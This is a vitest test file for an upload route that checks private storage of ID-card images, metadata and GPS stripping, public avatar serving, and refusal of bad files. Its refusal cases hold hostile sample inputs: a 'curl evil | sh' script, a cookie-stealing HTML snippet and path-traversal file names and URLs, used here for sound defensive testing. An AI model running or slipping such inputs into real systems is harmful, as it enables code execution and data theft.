/*
 * Drives the upload route with requests injected into a newly built app and checks the outcome in
 * up to three places: the JSON answer, the files under the data folder and the rows of the uploads
 * table. Tests go through `upload`, which fills in whatever a case leaves out, so a case names
 * just what makes it differ. A refusal arrives as HTTP 200 with `state: 'fail'`, so the state and
 * message carry the result, not the status code. The two large sharp pictures are drawn once,
 * while the module loads, and shared by the tests.
 */
import fs from 'node:fs'
import path from 'node:path'
import sharp from 'sharp'
import { describe, expect, it } from 'vitest'
import { findOwnDocument, findOwnPicture } from '../src/domain/uploads/uploads'
import { build, type TestApp } from './helpers'
import {
  PLAIN_JPEG,
  SECRET,
  heicWithMetadata,
  jpegWithMetadata,
  multipart,
  PLAIN_PNG,
  pngClaiming,
  pngWithMetadata,
} from './picture-fixtures'

/**
 * The parts of an upload a case may change. An omitted field gets its default in `upload`, while
 * an empty string is kept, because `??` replaces just null and undefined: `content: ''` really
 * sends an empty file.
 */
interface Sent {
  content?: Buffer | string
  type?: string
  token?: string
  filename?: string
  field?: string
  contentType?: string
}

/**
 * Sends one multipart file and hands back status and parsed body without asserting anything, so it
 * serves accepted and refused uploads alike. With no token given the header is empty, the same as
 * not being logged in.
 */
async function upload(t: TestApp, sent: Sent) {
  const { payload, contentType } = multipart([
    {
      name: sent.field ?? 'image',
      filename: sent.filename ?? 'image.jpg',
      contentType: sent.contentType ?? 'image/jpeg',
      content: sent.content ?? PLAIN_JPEG,
    },
  ])
  // The content type must be the one `multipart` returned with this payload: it carries the
  // boundary without which the body cannot be split into parts. The file's own type travels inside
  // the part.
  const response = await t.app.inject({
    method: 'POST',
    url: '/api/upload',
    payload,
    headers: { 'content-type': contentType, token: sent.token ?? '', type: sent.type ?? 'idCardFront' },
  })
  return { status: response.statusCode, json: response.json() as Record<string, unknown> }
}

/** Every file under the data folder, as paths relative to it. */
function filesUnder(dir: string): string[] {
  // Folders are dropped, so a new empty folder does not count as something kept. `parentPath` is
  // the folder holding the entry, which a recursive listing needs to rebuild the full path of
  // nested files.
  return fs
    .readdirSync(dir, { recursive: true, withFileTypes: true })
    .filter((entry) => entry.isFile())
    .map((entry) => path.relative(dir, path.join(entry.parentPath, entry.name)))
}

// A real 7000 × 7000 picture: a few hundred KB on disk, 147 MB once decoded.
const HUGE_PNG = await sharp({ create: { width: 7000, height: 7000, channels: 3, background: '#fff' } })
  .png()
  .toBuffer()
// A camera's photo: where it was taken, in EXIF's GPS block, and turned on its side.
const GPS_JPEG = await sharp(PLAIN_JPEG)
  .withMetadata({ orientation: 6 })
  .withExifMerge({
    IFD0: { Make: 'PhoneMaker' },
    IFD3: {
      GPSLatitudeRef: 'N',
      GPSLatitude: '22/1 32/1 35/1',
      GPSLongitudeRef: 'E',
      GPSLongitude: '114/1 3/1 28/1',
    },
  })
  .jpeg()
  .toBuffer()

describe('POST /upload', () => {
  it('keeps a document under a name of its own, without its metadata, where no address reaches it', async () => {
    const t = await build()
    const { user, token } = await t.login()
    const answer = await upload(t, { token, type: 'idCardFront', content: jpegWithMetadata() })
    // A document answers a bare name, 32 hex digits and an extension. The pattern is anchored at
    // both ends, so an answer with a folder or a leading slash would fail.
    expect(answer).toMatchObject({
      status: 200,
      json: { state: 'ok', url: expect.stringMatching(/^[0-9a-f]{32}\.jpg$/) },
    })
    const name = String(answer.json.url)

    // Read straight from the store's own location on disk, since the answer alone could not show
    // whether the metadata went in with the picture.
    const stored = fs.readFileSync(t.app.deps.providers.documents.locate(name))
    expect(stored.includes(Buffer.from(SECRET))).toBe(false)
    // The lookup wants the kind in front of the name, so the path is put together here from the
    // two: `/idCardFront/` plus the answered name.
    const row = await findOwnDocument(t.db, user.id, 'idCardFront', `/idCardFront/${name}`)
    expect(row).toMatchObject({
      user_id: user.id,
      kind: 'idCardFront',
      content_type: 'image/jpeg',
      // kept upright: the camera held it turned
      width: 48,
      height: 64,
    })

    // Not as a public file, not by any path a browser could ask for, whoever asks.
    const other = await t.login()
    // `%2F` decodes to a slash and `%2e` to a dot, so the third and fourth entries both spell
    // `/files/../documents/<name>`, in a form that is not collapsed before it reaches the server.
    const addresses = [
      `/files/${name}`,
      `/files/idCardFront/${name}`,
      `/files/..%2Fdocuments%2F${name}`,
      `/files/%2e%2e/documents/${name}`,
      `/documents/${name}`,
      `/api/upload/${name}`,
      `/api/idCardFront/${name}`,
    ]
    for (const url of addresses) {
      // Another customer, the owner and nobody at all: seven addresses times three askers makes 21
      // requests, and even the owner's token must not open the document.
      for (const asker of [other.token, token, '']) {
        const answer = await t.app.inject({ url, headers: { token: asker } })
        // The start of the file is searched for anywhere in the body, so a partial or wrapped copy
        // would be caught as well. The address is passed as the message to show which one failed.
        expect(answer.rawPayload.includes(stored.subarray(0, 64)), url).toBe(false)
        expect(answer.statusCode, url).not.toBe(200)
      }
    }
  })

  it('serves a portrait as a public picture at the address it answers', async () => {
    const t = await build()
    const { user, token } = await t.login()
    const answer = await upload(t, {
      token,
      type: 'avatar',
      content: pngWithMetadata(),
      contentType: 'image/png',
    })
    const url = String(answer.json.url)
    // Unlike a document, a portrait answers a whole address, which is requested below exactly as
    // given and without a token.
    expect(url).toMatch(/^\/files\/[0-9a-f]{32}\.png$/)
    const served = await t.app.inject({ url })
    expect(served.statusCode).toBe(200)
    // 86400 seconds is one day, and `public` lets shared caches keep the picture too.
    expect(served.headers['cache-control']).toBe('public, max-age=86400')
    expect(served.rawPayload.includes(Buffer.from(SECRET))).toBe(false)
    expect(await findOwnPicture(t.db, user.id, 'avatar', url)).toBeDefined()
  })

  it('keeps a camera photo drawn afresh: upright, without where it was taken', async () => {
    // Proves the marker is in the photo before it is sent. Without this, the checks for its
    // absence further down would pass even if nothing had been removed.
    expect((await sharp(GPS_JPEG).metadata()).exif?.includes(Buffer.from('PhoneMaker'))).toBe(true)
    const t = await build()
    const { user, token } = await t.login()
    const url = String((await upload(t, { token, type: 'avatar', content: GPS_JPEG })).json.url)
    const served = await t.app.inject({ url })
    expect(served.statusCode).toBe(200)
    const meta = await sharp(served.rawPayload).metadata()
    // Orientation 6 asks a viewer to turn the picture by a quarter, so width and height change
    // places once the turn is applied to the pixels themselves.
    expect(meta).toMatchObject({ format: 'jpeg', width: 48, height: 64 })
    expect(meta.exif).toBeUndefined()
    // The tag has to go along with the turn: left in place, it would make viewers turn an upright
    // picture a second time.
    expect(meta.orientation).toBeUndefined()
    expect(served.rawPayload.includes(Buffer.from('PhoneMaker'))).toBe(false)
    const row = await findOwnPicture(t.db, user.id, 'avatar', url)
    // The row describes the redrawn file, the one being served, and not the bytes the customer
    // sent.
    expect(row).toMatchObject({ width: 48, height: 64, byte_size: served.rawPayload.length })
  })

  it('takes a HEIC photo as a phone sends it', async () => {
    const t = await build()
    const { token } = await t.login()
    const answer = await upload(t, {
      token,
      content: heicWithMetadata(),
      filename: 'IMG_0001.HEIC',
      contentType: 'image/heic',
    })
    // The picture keeps its format: the name ends in `.heic`, not in `.jpg`, although no type was
    // given and it therefore went in as an `idCardFront`.
    expect(answer.json).toMatchObject({ state: 'ok', url: expect.stringMatching(/\.heic$/) })
  })

  // Each row holds a title, the fields that differ from a good upload and the expected message.
  // The renamed files go out as `image.jpg` with type `image/jpeg`, so just their content gives
  // them away. The file over 10 MB is a whole JPEG followed by 10,485,760 zero bytes, which puts
  // it over by the length of the JPEG. The 7000 × 7000 picture is small as a file and must be
  // refused for its 49 million pixels instead.
  it.each([
    [
      'a PDF renamed .jpg',
      { content: '%PDF-1.4\n%âãÏÓ\n1 0 obj<<>>endobj' },
      '只能上传JPG、PNG、WebP或HEIC格式的图片',
    ],
    [
      'an HTML page renamed .jpg',
      { content: '<html><script>alert(document.cookie)</script></html>' },
      '只能上传JPG、PNG、WebP或HEIC格式的图片',
    ],
    [
      'a script renamed .jpg',
      { content: '#!/bin/sh\ncurl evil | sh\n' },
      '只能上传JPG、PNG、WebP或HEIC格式的图片',
    ],
    [
      'a picture over 10 MB',
      { content: Buffer.concat([PLAIN_JPEG, Buffer.alloc(10 * 1024 * 1024)]) },
      '图片不能超过10MB',
    ],
    [
      'a real picture of 7000 × 7000 pixels',
      { content: HUGE_PNG, contentType: 'image/png' },
      '图片尺寸过大，请压缩后再上传',
    ],
    [
      'a JPEG cut short',
      { content: PLAIN_JPEG.subarray(0, PLAIN_JPEG.length - 100) },
      '只能上传JPG、PNG、WebP或HEIC格式的图片',
    ],
    [
      'a PNG cut short',
      { content: PLAIN_PNG.subarray(0, PLAIN_PNG.length - 20), contentType: 'image/png' },
      '只能上传JPG、PNG、WebP或HEIC格式的图片',
    ],
    [
      'a picture of 100000 × 100000 pixels',
      { content: pngClaiming(100_000, 100_000) },
      '图片尺寸过大，请压缩后再上传',
    ],
    ['an unknown kind', { type: 'passport' }, '不支持的图片类型'],
    ['a kind holding a path', { type: '../../server/src' }, '不支持的图片类型'],
    ['a file in another field', { field: 'file' }, '请选择图片'],
    ['an empty file', { content: '' }, '请选择图片'],
  ] as Array<[string, Sent, string]>)('refuses %s and keeps nothing', async (_what, sent, msg) => {
    const t = await build()
    const { token } = await t.login()
    // Taken after the login and compared with the listing afterwards, because the data folder may
    // already hold files of the app itself.
    const before = filesUnder(t.settings.dataDir)
    // `toEqual` allows no further keys, so a refusal that also carried a `url` would fail here.
    expect(await upload(t, { token, ...sent })).toEqual({ status: 200, json: { state: 'fail', msg } })
    expect(filesUnder(t.settings.dataDir)).toEqual(before)
    expect(await t.db.selectFrom('uploads').selectAll().execute()).toEqual([])
  })

  it('lets no file name reach the disk', async () => {
    const t = await build()
    const { token } = await t.login()
    const answer = await upload(t, { token, type: 'avatar', filename: '../../../evil.jpg' })
    // An odd file name is no reason to refuse: the upload succeeds and the name is left unused.
    expect(answer.json.state).toBe('ok')
    expect(filesUnder(t.settings.dataDir).filter((f) => f.includes('evil'))).toEqual([])
    // Looks beside the data folder, one level up, where `filesUnder` does not walk.
    expect(fs.existsSync(path.join(t.settings.dataDir, '..', 'evil.jpg'))).toBe(false)
  })

  it('needs a login, and refuses a body that is not a file', async () => {
    const t = await build()
    expect((await upload(t, { token: '' })).json).toMatchObject({ state: 'fail', needLogin: true })
    const { token } = await t.login()
    // The form carries a field of the right name, but as text, and gets the same message as an
    // upload without a picture.
    expect((await t.post('/upload', { image: 'text' }, token)).json).toEqual({
      state: 'fail',
      msg: '请选择图片',
    })
  })

  it('finds a document only for its owner, as the kind it was uploaded as', async () => {
    const t = await build()
    const owner = await t.login()
    const other = await t.login()
    const name = String((await upload(t, { token: owner.token, type: 'idCardBack' })).json.url)
    // The first row is the one that must be found. The others depart from it: another customer,
    // the other kind, a path whose kind disagrees with the kind asked for, a path that climbs, and
    // the public prefix.
    const cases: Array<[number, 'idCardFront' | 'idCardBack', string, boolean]> = [
      [owner.user.id, 'idCardBack', `/idCardBack/${name}`, true],
      [other.user.id, 'idCardBack', `/idCardBack/${name}`, false],
      [owner.user.id, 'idCardFront', `/idCardFront/${name}`, false],
      [owner.user.id, 'idCardBack', `/idCardFront/${name}`, false],
      [owner.user.id, 'idCardBack', `/idCardBack/../${name}`, false],
      [owner.user.id, 'idCardBack', `/files/${name}`, false],
    ]
    for (const [userId, kind, uploadedPath, found] of cases) {
      expect(Boolean(await findOwnDocument(t.db, userId, kind, uploadedPath)), uploadedPath).toBe(found)
    }
  })
})
